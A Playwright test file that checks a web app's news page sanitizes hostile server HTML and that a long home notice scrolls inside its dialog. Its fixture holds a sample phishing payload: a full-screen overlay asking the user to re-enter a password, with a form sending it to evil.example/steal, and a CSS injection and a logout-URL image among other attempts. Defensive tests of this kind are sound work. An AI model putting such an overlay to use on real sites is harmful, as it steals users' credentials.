// Server markup stays inside its own box: a news body cannot cover or restyle the app, ask for
// a password, or fetch from the app's origin; a long home notice scrolls inside its dialog.
import type { Page } from '@playwright/test'
import { it as test, expect, loginAs } from './fixtures'

const LONG_WORD = 'W'.repeat(300)

const HOSTILE_BODY =
  '<p>正文第一段</p>' +
  '<style>.page-bar{display:none !important} body{background:#000}</style>' +
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">' +
  '<p>登录已过期，请重新输入密码</p>' +
  '<form action="https://evil.example/steal"><input type="password" name="pw"><button>确定</button></form>' +
  '</div>' +
  '<div class="van-overlay">遮罩</div>' +
  '<img src="spoof-relative.png" alt="相对"><img src="/api/user/logout.do" alt="同源">' +
  '<a href="#/setup">去设置</a> <a href="https://example.com/a">外链</a>' +
  `<table><tr><td>${LONG_WORD}</td></tr></table><p>${LONG_WORD}</p>`

/** Whether the topmost element at the centre of `selector`'s box lies inside that box's element. */
const ownsItsCentre = (page: Page, selector: string) =>
  page.locator(selector).evaluate((el) => {
    const r = el.getBoundingClientRect()
    const top = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
    return top !== null && el.contains(top)
  })

test('a hostile news body is shown as text in its own box', async ({ page, standIn }) => {
  const asked: string[] = []
  page.on('request', (req) => asked.push(new URL(req.url()).pathname))
  await page.route('**/api/news/getDetail.do*', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({
        status: 0,
        msg: '',
        data: { id: 101, title: '标题', addTime: 1716168600000, imgurl: '', content: HOSTILE_BODY },
      }),
    }),
  )
  await loginAs(page, standIn)
  await page.goto('/#/newPage?listid=101')
  const body = page.locator('[data-test=news-body]')
  await expect(body).toContainText('正文第一段')
  await expect(body).toContainText('登录已过期，请重新输入密码')

  // nothing of it restyles, covers or asks
  await expect(body.locator('style, form, input, button, [style], [class]')).toHaveCount(0)
  await expect(page.locator('input[type=password]')).toHaveCount(0)
  await expect(page.locator('.news-detail-header')).toBeVisible()
  expect(await ownsItsCentre(page, '.news-detail-header')).toBe(true)
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
    'rgb(0, 0, 0)',
  )

  // pictures only from absolute http(s) addresses, links only to them
  await expect(body.locator('img[src]')).toHaveCount(0)
  expect(
    asked.filter((p) => p.endsWith('/spoof-relative.png') || p === '/api/user/logout.do'),
  ).toEqual([])
  await expect(body.getByText('去设置')).not.toHaveAttribute('href', /.*/)
  await expect(body.getByText('外链')).toHaveAttribute('href', 'https://example.com/a')

  // too-wide content scrolls inside the box, not the page
  expect(
    await page.evaluate(
      () => document.documentElement.scrollWidth <= document.documentElement.clientWidth,
    ),
  ).toBe(true)

  // the box itself confines whatever it holds: a fixed full-screen block placed in it by hand
  // covers neither the bar above it nor the screen below it
  await body.evaluate((el) => {
    const cover = document.createElement('div')
    cover.id = 'cover'
    cover.style.cssText =
      'position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff'
    el.append(cover)
  })
  expect(await ownsItsCentre(page, '.news-detail-header')).toBe(true)
  expect(await ownsItsCentre(page, '[data-test=news-title]')).toBe(true)
  const [coverTop, bodyTop] = await body.evaluate((el) => [
    el.querySelector('#cover')!.getBoundingClientRect().top,
    el.getBoundingClientRect().top,
  ])
  expect(coverTop).toBe(bodyTop)
})

test('a long home notice scrolls inside its dialog; both buttons stay on a 375x667 screen', async ({
  page,
  standIn,
}) => {
  await page.setViewportSize({ width: 375, height: 667 })
  // 400 characters in 36 short lines
  const text = Array.from(
    { length: 36 },
    (_, i) => `第${String(i + 1).padStart(2, '0')}条交易时间调整`,
  )
    .join('\n')
    .padEnd(400, '。')
  expect(text).toHaveLength(400)
  await standIn.post('__devapi/home', { notice: { id: 21, content: text } })
  await loginAs(page, standIn)
  await page.goto('/#/home')
  const dialog = page.locator('.home-notice')
  await expect(dialog).toBeVisible()
  const content = dialog.locator('[data-test=notice-content]')
  await expect(content).toContainText('第01条交易时间调整')
  for (const name of ['好的', '取消'])
    await expect(dialog.getByRole('button', { name })).toBeInViewport({ ratio: 1 })

  // the text scrolls to its end within the dialog, and the dialog stays where it is
  expect(await content.evaluate((el) => el.scrollHeight > el.clientHeight)).toBe(true)
  await content.evaluate((el) => (el.scrollTop = el.scrollHeight))
  expect(
    await content.evaluate((el) => Math.ceil(el.scrollTop + el.clientHeight) >= el.scrollHeight),
  ).toBe(true)
  await expect(dialog.getByRole('button', { name: '好的' })).toBeInViewport({ ratio: 1 })

  await dialog.getByRole('button', { name: '好的' }).click()
  await expect(dialog).toBeHidden()
  expect(await page.evaluate(() => localStorage.getItem('noticeId'))).toBe('21')
})
